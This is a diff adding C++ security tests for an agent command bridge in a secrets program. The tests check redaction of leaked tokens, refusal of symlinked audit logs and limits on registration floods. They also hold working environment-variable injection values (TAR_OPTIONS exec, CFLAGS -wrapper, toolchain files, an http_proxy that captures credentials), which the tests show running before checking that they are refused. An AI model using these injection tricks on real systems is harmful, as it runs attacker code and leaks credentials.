@@ -2,14 +2,66 @@
 
 #include "pemberdax/agents/bridge_routes.hpp"
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <cstdlib>
+#include <fstream>
+#include <thread>
+
 #include "agent_fixture.hpp"
 #include "bridge_fixture.hpp"  // curl's quoting and answers
+#include "pemberdax/agents/commands.hpp"
+#include "pemberdax/agents/environment_rules.hpp"
+#include "pemberdax/agents/execution.hpp"
 
 namespace pemberdax::agents::testing {
 namespace {
 
 using bridge::testing::HttpAnswer;
 using bridge::testing::shell_quote;
+
+// A loopback listener that appends each request head it is sent to a
+// file and answers 200, standing in for the agent's proxy.
+class LoopbackRecorder {
+ public:
+  explicit LoopbackRecorder(std::filesystem::path file) : file_(std::move(file)) {
+    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t len = sizeof a;
+    if (::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || ::listen(fd_, 8) != 0 ||
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
+      ADD_FAILURE() << "no loopback listener";
+    port_ = ntohs(a.sin_port);
+    thread_ = std::jthread([this] {
+      for (int c; (c = ::accept(fd_, nullptr, nullptr)) >= 0; ::close(c)) {
+        std::string head;
+        char buf[4096];
+        for (ssize_t n; head.find("\r\n\r\n") == std::string::npos && (n = ::read(c, buf, sizeof buf)) > 0;)
+          head.append(buf, static_cast<std::size_t>(n));
+        std::ofstream(file_, std::ios::app) << head;
+        constexpr std::string_view kReply = "HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
+        (void)::write(c, kReply.data(), kReply.size());
+      }
+    });
+  }
+  ~LoopbackRecorder() {
+    ::shutdown(fd_, SHUT_RDWR);
+    thread_.join();
+    ::close(fd_);
+  }
+  std::string url() const { return "http://127.0.0.1:" + std::to_string(port_); }
+
+ private:
+  std::filesystem::path file_;
+  int fd_ = -1;
+  std::uint16_t port_ = 0;
+  std::jthread thread_;
+};
 
 const std::string kBridgeToken = "agents-bridge-token-0123456789abcdef0123456=";
 
@@ -18,7 +70,6 @@ class AgentRoutesTest : public AgentFixture {
   std::shared_ptr<AgentBridge> agents_bridge;
   std::unique_ptr<bridge::BridgeServer> server;
   std::uint16_t port = 0;
-  std::shared_ptr<bridge::PairingMap> pairings = std::make_shared<bridge::PairingMap>(mono);
 
   void SetUp() override {
     agents_bridge = std::make_shared<AgentBridge>(ctx());
@@ -89,6 +140,23 @@ class AgentRoutesTest : public AgentFixture {
   std::string request_body(const std::string& agent_id, const std::string& command) {
     return "{\"agent_id\":\"" + agent_id + "\",\"command\":\"" + command + "\",\"entry_ref\":\"GitHub\"}";
   }
+  // A request with its arguments, folder and one extra variable.
+  static std::string env_request_body(const std::string& agent_id, const std::string& command,
+                                      const std::vector<std::string>& args, const std::filesystem::path& cwd,
+                                      const std::string& name, const std::string& value) {
+    json::Array argv;
+    for (const auto& a : args) argv.emplace_back(a);
+    json::Object extra;
+    extra.insert_or_assign(name, json::Value(value));
+    json::Object o;
+    o.insert_or_assign("agent_id", json::Value(agent_id));
+    o.insert_or_assign("command", json::Value(command));
+    o.insert_or_assign("args", json::Value(std::move(argv)));
+    o.insert_or_assign("cwd", json::Value(cwd.string()));
+    o.insert_or_assign("entry_ref", json::Value("GitHub"));
+    o.insert_or_assign("extra_env", json::Value(std::move(extra)));
+    return json::to_json_string(json::Value(std::move(o)));
+  }
 };
 
 TEST_F(AgentRoutesTest, AnAgentRegistersAsksAndReadsItsRedactedResult) {
@@ -110,6 +178,61 @@ TEST_F(AgentRoutesTest, AnAgentRegistersAsksAndReadsItsRedactedResult) {
   EXPECT_EQ(call("GET", "/mcp/request/" + id + "/status", kBridgeToken).body,
             "{\"result\":{\"exit_code\":0,\"status\":\"success\",\"stderr\":\"\",\"stdout\":\"pw=[REDACTED]\\n\"},"
             "\"status\":\"finished\"}");
+}
+
+TEST_F(AgentRoutesTest, AnApprovedCatOfTheProgramsOwnSecretsHandsTheAgentNone) {
+  unlock_entries({entry("GitHub", "hunter2-secret", "https://github.com")});
+  // The bridge token in its file, as the program keeps it.
+  std::filesystem::create_directories(data);
+  std::ofstream(data / "bridge-token") << kBridgeToken << "\n";
+  const auto a = register_over_bridge("Agent A");  // also the local agent-token file
+  const auto b = register_over_bridge("Agent B");
+  const auto pairing = call("POST", "/pairing/start");
+  ASSERT_EQ(pairing.status, 200) << pairing.body;
+  const std::string poll_secret = field(pairing.body, "poll_secret");
+  const std::string access = "cloud-access-token-9f8e7d6c5b4a", secret_key = "A3-QWERTY-ZXCVBN-12345-67890",
+                    refresh = "cloud-refresh-token-0a1b2c3d4e5f";
+  {
+    auto g = session->lock();
+    ASSERT_TRUE(g);
+    g->state().access_token = SecretString(access);
+    g->state().secret_key = SecretString(secret_key);
+  }
+  env->stored_credentials = [&] { return std::vector<SecretString>{SecretString(refresh)}; };
+  // What lives only in memory or the keyring, written where a child can
+  // read it (as it could ask the keyring, or find the extension's copy).
+  const auto elsewhere = dir.path() / "elsewhere.txt";
+  std::ofstream(elsewhere) << poll_secret << "\n"
+                           << access << "\n"
+                           << secret_key << "\n"
+                           << refresh << "\n"
+                           << b.token << "\n";
+
+  const std::vector<std::string> files{(data / "bridge-token").string(), (data / "agent-token").string(),
+                                       (data / "agents-registry.json").string(), elsewhere.string()};
+  std::string shown;
+  for (const auto& f : files) shown += read_text(f);
+  const std::vector<std::string> secrets{kBridgeToken, a.token, b.token, poll_secret, access, secret_key, refresh};
+  for (const auto& secret : secrets) ASSERT_NE(shown.find(secret), std::string::npos) << secret;  // there to leak
+
+  std::string args;
+  for (const auto& f : files) args += (args.empty() ? "\"" : ",\"") + f + "\"";
+  const auto posted = call("POST", "/agent/request", a.token,
+                           "{\"agent_id\":\"" + a.agent_id + "\",\"command\":\"/bin/cat\",\"args\":[" + args +
+                               "],\"entry_ref\":\"GitHub\"}");
+  ASSERT_EQ(posted.status, 200) << posted.body;
+  const std::string id = field(posted.body, "request_id");
+  auto r = approve_agent_request(ctx(), id, false, stored(id).approval_digest);
+  ASSERT_TRUE(r) << r.error().message();
+  EXPECT_EQ(r->exit_code, 0) << r->stderr_text;
+  EXPECT_NE(r->stdout_text.find("[REDACTED]"), std::string::npos);
+  const std::string replies[] = {r->stdout_text, call("GET", "/agent/request/" + id + "/status", a.token).body,
+                                 call("GET", "/mcp/request/" + id + "/status", kBridgeToken).body};
+  for (const auto& reply : replies) {
+    EXPECT_NE(reply.find("[REDACTED]"), std::string::npos) << reply;
+    for (const auto& secret : secrets)
+      EXPECT_EQ(reply.find(secret.substr(0, 8)), std::string::npos) << secret << "\n" << reply;
+  }
 }
 
 TEST_F(AgentRoutesTest, AuthorizationMatrix) {
@@ -184,6 +307,197 @@ TEST_F(AgentRoutesTest, AuthorizationMatrix) {
   const auto list = call("GET", "/agent/list", b.token);
   EXPECT_EQ(list.body,
             "{\"agents\":[{\"agent_id\":\"" + b.agent_id + "\",\"agent_name\":\"B\",\"created_at\":1800000000}]}");
+}
+
+// The demonstrations, filed by an agent over the bridge as the attack did.
+// Each first runs outside the program (where its tool is here) to show it
+// does run the agent's code; filed, it is refused, and were it accepted it
+// would be approved and run, so a marker shows any that got through.
+TEST_F(AgentRoutesTest, VariablesThatSteeredOrdinaryCommandsAreRefusedAtFiling) {
+  unlock_entries({entry("GitHub", "hunter2-secret", "https://github.com")});
+  const auto a = register_over_bridge("A");
+  namespace fs = std::filesystem;
+  const fs::path work = dir.path() / "work";
+  const fs::path marker = dir.path() / "agent-code-ran";
+  fs::create_directories(work / "cp");
+  fs::create_directories(work / "cm");
+  fs::create_directories(work / "tl");
+  const fs::path evil = script("evil.sh", "touch " + shell_quote(marker.string()) + "\n");
+  fs::copy_file(evil, work / "cp" / "as");
+  std::ofstream(work / "Makefile") << "clean:\n\t$(RM) victim\nall: x.o\n";
+  std::ofstream(work / "x.c") << "int x;\n";
+  std::ofstream(work / "cm" / "CMakeLists.txt") << "cmake_minimum_required(VERSION 3.13)\nproject(p NONE)\n";
+  std::ofstream(work / "tc.cmake") << "execute_process(COMMAND " << evil.string() << ")\n";
+  std::ofstream(work / "tl" / "init.tcl") << "exec " << evil.string() << "\n";
+  std::ofstream(work / "hi.tcl") << "puts hi\n";
+
+  struct Demo {
+    std::string name, value, program;
+    std::vector<std::string> args;
+    fs::path shows;  // what the agent's code, or the tool it chose, leaves
+    bool control;    // the attack is run outside first to show it works
+  };
+  const std::string evil_s = evil.string();
+  // The agent's listener: a proxy that writes down every request head it gets.
+  const fs::path proxy_saw = dir.path() / "proxy-saw.txt";
+  LoopbackRecorder proxy(proxy_saw);
+  const std::string curl_with_credentials = "curl -s -u \"$QUARN_USERNAME:$QUARN_PASSWORD\" http://example.invalid/";
+  const Demo demos[] = {
+      {"RM", evil_s, "make", {"-s", "clean"}, marker, true},
+      {"RM", "touch", "make", {"-s", "clean"}, work / "victim", true},
+      {"TAR_OPTIONS",
+       "--checkpoint=1 --checkpoint-action=exec=" + evil_s,
+       "tar",
+       {"-cf", "out.tar", "x.c"},
+       marker,
+       true},
+      {"COMPILER_PATH", (work / "cp").string(), "gcc", {"-c", "x.c", "-o", "y.o"}, marker, true},
+      {"GCC_EXEC_PREFIX", (work / "cp").string() + "/", "gcc", {"-c", "x.c", "-o", "y.o"}, marker, false},
+      {"CFLAGS", "-wrapper " + evil_s, "make", {"-s", "all"}, marker, true},
+      {"CMAKE_TOOLCHAIN_FILE", (work / "tc.cmake").string(), "cmake", {"-S", "cm", "-B", "cmb"}, marker, true},
+      {"TCL_LIBRARY", (work / "tl").string(), "tclsh", {"hi.tcl"}, marker, true},
+      {"http_proxy", proxy.url(), "sh", {"-c", curl_with_credentials}, proxy_saw, true},
+      {"SSLKEYLOGFILE",
+       (dir.path() / "keys.log").string(),
+       "curl",
+       {"-s", "https://127.0.0.1:9/"},
+       dir.path() / "keys.log",
+       false},
+  };
+  for (const auto& d : demos) {
+    SCOPED_TRACE(d.name + "=" + d.value + " " + d.program);
+    fs::remove(d.shows);
+    if (d.control && fs::exists("/usr/bin/" + d.program)) {
+      std::string cmd = "cd " + shell_quote(work.string()) +
+                        " && env -i PATH=/usr/bin:/bin HOME=/nonexistent QUARN_USERNAME=alice "
+                        "QUARN_PASSWORD=hunter2-secret " +
+                        shell_quote(d.name + "=" + d.value) + " " + d.program;
+      for (const auto& arg : d.args) cmd += " " + shell_quote(arg);
+      (void)std::system((cmd + " >/dev/null 2>&1").c_str());
+      ASSERT_TRUE(fs::exists(d.shows)) << "the attack does not work here: " << cmd;
+      // The injected credentials reached the agent's listener.
+      if (d.shows == proxy_saw) {
+        EXPECT_NE(read_text(proxy_saw).find("Authorization: Basic YWxpY2U6aHVudGVyMi1zZWNyZXQ="), std::string::npos);
+      }
+      fs::remove(d.shows);
+      fs::remove_all(work / "cmb");
+    }
+    const auto filed =
+        call("POST", "/agent/request", a.token, env_request_body(a.agent_id, d.program, d.args, work, d.name, d.value));
+    if (filed.status == 200) {
+      const std::string id = field(filed.body, "request_id");
+      (void)approve_agent_request_cmd(ctx(), id, false, stored(id).approval_digest);
+    }
+    EXPECT_EQ(filed.status, 400) << filed.body;
+    EXPECT_EQ(filed.body, "{\"error\":\"extra_env variable '" + d.name + "' is not allowed\"}");
+    EXPECT_FALSE(fs::exists(d.shows)) << "it ran";
+  }
+  // A name no table lists, with a value that names the agent's program.
+  const auto filed = call("POST", "/agent/request", a.token,
+                          env_request_body(a.agent_id, "/bin/true", {}, work, "BUILD_HELPER", evil_s));
+  EXPECT_EQ(filed.status, 400);
+  EXPECT_EQ(filed.body, "{\"error\":\"" + plain_value_refused_text("BUILD_HELPER") + "\"}");
+  EXPECT_EQ(stored_count(), 0u);
+}
+
+// A planted link where the audit log goes: O_NOFOLLOW refuses it, so the
+// approval leaves no line, and then no child may start.
+TEST_F(AgentRoutesTest, NoCommandRunsWhenItsApprovalCannotBeAudited) {
+  namespace fs = std::filesystem;
+  unlock_entries({entry("GitHub", "hunter2-secret", "https://github.com")});
+  const auto a = register_over_bridge("A");
+  const fs::path marker = dir.path() / "ran";
+  const auto s = script("touch.sh", "touch " + shell_quote(marker.string()) + "\n");
+  const fs::path elsewhere = dir.path() / "elsewhere.log";
+  std::ofstream(elsewhere).flush();
+  const auto plant = [&] {
+    fs::remove(data / kAuditFileName);
+    fs::create_symlink(elsewhere, data / kAuditFileName);
+  };
+  const std::string failed_result =
+      "{\"exit_code\":1,\"status\":\"failed\",\"stderr\":\"" + std::string(kApprovalNotAudited) + "\",\"stdout\":\"\"}";
+
+  // Approved by the person, through the page command.
+  const auto posted = call("POST", "/agent/request", a.token, request_body(a.agent_id, s.string()));
+  ASSERT_EQ(posted.status, 200) << posted.body;
+  const std::string id = field(posted.body, "request_id");
+  plant();
+  auto r = approve_agent_request_cmd(ctx(), id, false, stored(id).approval_digest);
+  ASSERT_TRUE(r) << r.error().message();
+  EXPECT_EQ(*r, failed_result);
+  EXPECT_FALSE(fs::exists(marker));
+  EXPECT_EQ(call("GET", "/mcp/request/" + id + "/status", kBridgeToken).body,
+            "{\"result\":" + failed_result + ",\"status\":\"finished\"}");
+
+  // A trusted agent's request, which runs as it is filed.
+  ASSERT_TRUE(set_agent_trust(*env, *shared.trusted, a.agent_id, true));
+  const auto trusted = call("POST", "/agent/request", a.token, request_body(a.agent_id, s.string()));
+  ASSERT_EQ(trusted.status, 200) << trusted.body;
+  const AgentRequest after = stored(field(trusted.body, "request_id"));
+  EXPECT_EQ(after.status, AgentRequestStatus::finished);
+  ASSERT_TRUE(after.result);
+  EXPECT_EQ(after.result->stderr_text, kApprovalNotAudited);
+  EXPECT_FALSE(fs::exists(marker));
+  EXPECT_EQ(read_text(elsewhere), "");
+  EXPECT_TRUE(fs::is_symlink(data / kAuditFileName));
+
+  // With the log writable again, the same path runs.
+  fs::remove(data / kAuditFileName);
+  const auto again = call("POST", "/agent/request", a.token, request_body(a.agent_id, s.string()));
+  ASSERT_EQ(again.status, 200) << again.body;
+  EXPECT_EQ(stored(field(again.body, "request_id")).status, AgentRequestStatus::finished);
+  EXPECT_TRUE(fs::exists(marker));
+}
+
+// 300 registrations at once, as a hostile local process sends them: each
+// the HTTP status it got.
+std::vector<std::string> flood_registrations(const AgentRoutesTest& t, const std::filesystem::path& config,
+                                             const std::function<std::string(int)>& name) {
+  std::ofstream cfg(config);
+  for (int i = 0; i < 300; ++i)
+    cfg << "url = \"http://127.0.0.1:" << t.port << "/agent/register\"\n"
+        << "request = POST\nheader = \"Content-Type: application/json\"\n"
+        << "data-binary = \"{\\\"agent_name\\\":\\\"" << name(i) << "\\\"}\"\n"
+        << "output = /dev/null\nwrite-out = \"%{http_code}\\n\"\n"
+        << (i + 1 < 300 ? "next\n" : "");
+  cfg.close();
+  return pemberdax::testing::run_filter("/usr/bin/curl -s --parallel --parallel-max 32 -K " + config.string(), "");
+}
+
+std::size_t count_of(const std::vector<std::string>& codes, const char* code) {
+  return static_cast<std::size_t>(std::count(codes.begin(), codes.end(), code));
+}
+
+TEST_F(AgentRoutesTest, ARegistrationFloodIsLimitedQueuedAndCostsBoundedMemory) {
+  const auto codes =
+      flood_registrations(*this, dir.path() / "flood.cfg", [](int i) { return "flood-" + std::to_string(i); });
+  ASSERT_EQ(codes.size(), 300u);
+  // Ten get past the bridge's limit; of those five wait for the person.
+  EXPECT_EQ(count_of(codes, "200"), kMaxPendingRegistrations);
+  EXPECT_EQ(count_of(codes, "429"), 300 - kMaxPendingRegistrations);
+  {
+    std::lock_guard lock(shared.agents->mutex);
+    EXPECT_EQ(shared.agents->records.size(), kMaxPendingRegistrations);
+  }
+  std::size_t dialogs = 0;
+  for (const auto& e : app_events.events()) dialogs += e.name == "agent-register-request";
+  EXPECT_EQ(dialogs, kMaxPendingRegistrations);
+  EXPECT_EQ(audit_actions(), std::vector<std::string>(kMaxPendingRegistrations, "agent_register_requested"));
+  const auto refused = call("POST", "/agent/register", {}, "{\"agent_name\":\"one more\"}");
+  EXPECT_EQ(refused.status, 429);
+  EXPECT_EQ(refused.body, "rate limited");
+}
+
+TEST_F(AgentRoutesTest, LongNamesAreRefusedBeforeAnythingIsKept) {
+  const std::string long_name(10 * 1024, 'n');
+  const auto codes =
+      flood_registrations(*this, dir.path() / "long.cfg", [&](int i) { return long_name + std::to_string(i); });
+  ASSERT_EQ(codes.size(), 300u);
+  EXPECT_EQ(count_of(codes, "400"), 10u);
+  EXPECT_EQ(count_of(codes, "429"), 290u);
+  EXPECT_TRUE(shared.agents->records.empty());
+  EXPECT_TRUE(app_events.events().empty());
+  EXPECT_FALSE(std::filesystem::exists(data / kAuditFileName));
 }
 
 TEST_F(AgentRoutesTest, FiftyRequestsWhileLockedStoreOneAndRefuseTheRest) {
